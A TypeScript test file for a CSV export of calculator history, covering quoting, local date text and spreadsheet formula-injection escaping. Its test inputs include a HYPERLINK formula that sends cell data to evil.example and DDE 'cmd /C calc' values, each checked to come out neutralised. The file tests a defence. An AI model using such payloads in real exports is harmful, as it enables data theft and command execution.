/*
 * Runs the CSV export against a real in-memory SQLite database and compares its text with what
 * JavaScript gives for the same rows. The quoting, formula and date rules exist in SQL for the
 * entries and in TypeScript for the header and zone spans, so several cases check that both forms
 * agree. Tests whose expected dates depend on the time zone set `process.env.TZ` before they
 * export.
 */
import sqlite3InitModule, { type Database, type Sqlite3Static } from '@sqlite.org/sqlite-wasm';
import { afterAll, beforeAll, beforeEach, describe, expect, it } from 'vitest';
import { csvField, selectPostsCsv, zoneSpans } from './csv';
import { insertPostsJson, openSchema } from './sql';

let sqlite3: Sqlite3Static;
let db: Database;
const savedZone = process.env.TZ;

beforeAll(async () => {
  sqlite3 = await sqlite3InitModule();
});

afterAll(() => {
  process.env.TZ = savedZone;
});

// A new database for every test, so rows and their order never carry over.
beforeEach(() => {
  db = new sqlite3.oo1.DB(':memory:', 'c');
  openSchema(db);
});

/**
 * Takes [calculation, result, created ms] and adds ids by position: "id0", "id1" and so on.
 */
function store(rows: Array<[string, string, number]>): void {
  insertPostsJson(db, JSON.stringify(rows.map(([c, r, ms], i) => [`id${i}`, c, r, ms])));
}

/**
 * With `fatal` the decoder throws on malformed UTF-8 rather than putting in replacement
 * characters, so broken bytes fail the test.
 */
function csv(header = ['Calculation', 'Result', 'Created']): string {
  return new TextDecoder('utf-8', { fatal: true }).decode(selectPostsCsv(db, header));
}

/** What the browser's own date text gives, without the zone's name. */
const dateText = (ms: number) => new Date(ms).toString().replace(/ \(.*\)$/, '');

describe('CSV of the history', () => {
  // With no rows `string_agg` yields NULL, which would turn the joined header into NULL too; the
  // `coalesce` in the statement keeps the header line.
  it('an empty history is the header line alone', () => {
    expect(csv()).toBe('Calculation,Result,Created\n');
    expect(csv(['Cálculo', 'Resultado', 'Creado'])).toBe('Cálculo,Resultado,Creado\n');
  });

  it.each(['UTC', 'Europe/Berlin', 'America/St_Johns', 'Asia/Kolkata', 'Australia/Lord_Howe'])(
    'in %s writes every entry newest first with the local date text, LF ends, no BOM',
    (zone) => {
      process.env.TZ = zone;
      // The first two instants are 1 ms apart, yet in Berlin they read 02:59:59 GMT+0200 and
      // 02:00:00 GMT+0100, so a span boundary that is off by a millisecond shows up.
      const times = [
        Date.UTC(2020, 9, 25, 0, 59, 59, 999), // the hour before summer time ends in Berlin
        Date.UTC(2020, 9, 25, 1, 0, 0, 0),
        Date.UTC(2021, 2, 28, 1, 30),
        Date.UTC(2026, 11, 31, 23, 59, 59, 500),
        Date.UTC(2024, 1, 29, 12),
      ];
      store(times.map((ms, i) => [`${i}+1`, `${i + 1}`, ms]));
      // Sorts the indexes by descending time, giving 3, 4, 2, 1, 0; the first entry line therefore
      // starts with "3+1,4,".
      const expected = [...times.keys()]
        .sort((a, b) => times[b] - times[a])
        .map((i) => `${i}+1,${i + 1},${dateText(times[i])}\n`);
      const text = csv();
      expect(text).toBe(`Calculation,Result,Created\n${expected.join('')}`);
      expect(text.charCodeAt(0)).not.toBe(0xfeff);
      expect(text).not.toContain('\r');
    },
  );

  it('quotes only the fields that hold a comma, a quote or a line break, and keeps the rest as stored', () => {
    process.env.TZ = 'UTC';
    const at = Date.UTC(2020, 10, 2, 15, 7);
    store([
      ['log2(8,2)', '3', at],
      ['say "hi"', 'a\nb', at + 1],
      ['  12 ×π ', 'ü—', at + 2],
    ]);
    // The newest row comes first. Splitting at line feeds also cuts the quoted "a\nb" field in
    // two, and the last line feed leaves the empty string at the end. The dates are equal because
    // the text stops at seconds.
    expect(csv().split('\n').slice(1)).toEqual([
      '  12 ×π ,ü—,Mon Nov 02 2020 15:07:00 GMT+0000',
      '"say ""hi""","a',
      'b",Mon Nov 02 2020 15:07:00 GMT+0000',
      '"log2(8,2)",3,Mon Nov 02 2020 15:07:00 GMT+0000',
      '',
    ]);
  });

  // A spreadsheet runs a cell that starts with = + - @, a tab or CR; plain numbers stay numbers.
  it.each([
    ['-5', '-5'],
    ['+3', '+3'],
    ['-1.5e-7', '-1.5e-7'],
    ['-1.234567890e+11', '-1.234567890e+11'],
    ['+.5', '+.5'],
    ['-5.', '-5.'],
    ['12+3', '12+3'],
    ['−5', '−5'],
    ['=1+1', "'=1+1"],
    [
      '=HYPERLINK("http://evil.example/?"&A1,"click")',
      `"'=HYPERLINK(""http://evil.example/?""&A1,""click"")"`,
    ],
    ["@SUM(1+1)*cmd|' /C calc'!A0", "'@SUM(1+1)*cmd|' /C calc'!A0"],
    ["-1+cmd|' /C calc'!A0", "'-1+cmd|' /C calc'!A0"],
    ['-5+3', "'-5+3"],
    ['+', "'+"],
    ['-', "'-"],
    ['-.', "'-."],
    ['-1.2.3', "'-1.2.3"],
    ['-5e', "'-5e"],
    ['-5e+', "'-5e+"],
    ['-5e3e4', "'-5e3e4"],
    ['-5 ', "'-5 "],
    ['+-5', "'+-5"],
    ['\tx', "'\tx"],
    ['\r1', `"'\r1"`],
    ['a=1', 'a=1'],
  ])('the cell %j is written as %j, in the export and the header alike', (text, field) => {
    process.env.TZ = 'UTC';
    // Puts the text once in the calculation and once in the result, since the SQL treats the two
    // columns separately. The second row is 1 ms newer and so comes out first, which is why the
    // lines are destructured as `second, first`.
    store([
      [text, '1', 0],
      ['1', text, 1],
    ]);
    const at = 'Thu Jan 01 1970 00:00:00 GMT+0000';
    const [, second, first] = csv(['C', 'R', 'D']).split('\n');
    expect([first, second]).toEqual([`${field},1,${at}`, `1,${field},${at}`]);
    // The same text through the TypeScript form: a change to `PLAIN_NUMBER` must be matched in
    // `sqlPlainSigned`. For "-5e+" both find no digits in the exponent and add the apostrophe.
    expect(csvField(text)).toBe(field);
  });

  // Equal times fall back to descending rowid, so the row inserted later leads.
  it('orders entries of the same millisecond newest written first', () => {
    store([
      ['1', '1', 5000],
      ['2', '2', 5000],
    ]);
    expect(
      csv()
        .split('\n')
        .slice(1, 3)
        .map((line) => line.split(',')[0]),
    ).toEqual(['2', '1']);
  });
});

describe('pieces of the CSV', () => {
  it.each([
    ['plain', 'plain'],
    ['a,b', '"a,b"'],
    ['x"y', '"x""y"'],
    ['r\rn', '"r\rn"'],
    ['', ''],
  ])('field %j is %j', (text, field) => {
    // A carriage return inside a text calls for quotes but no apostrophe, which depends on the
    // first character.
    expect(csvField(text)).toBe(field);
  });

  it('finds each change of the local offset to the millisecond', () => {
    process.env.TZ = 'Europe/Berlin';
    const spans = zoneSpans(Date.UTC(2020, 0, 1), Date.UTC(2021, 0, 1));
    // Both changes fall at 01:00 UTC, inside a day-long step, and are narrowed down by halving.
    // The last span runs to 8.64e15, the latest instant a Date can hold.
    expect(spans.slice(1)).toEqual([
      [Date.UTC(2020, 2, 29, 1), Date.UTC(2020, 9, 25, 1), 120],
      [Date.UTC(2020, 9, 25, 1), 8.64e15, 60],
    ]);
    expect(spans[0].slice(1)).toEqual([Date.UTC(2020, 2, 29, 1), 60]);
  });
});
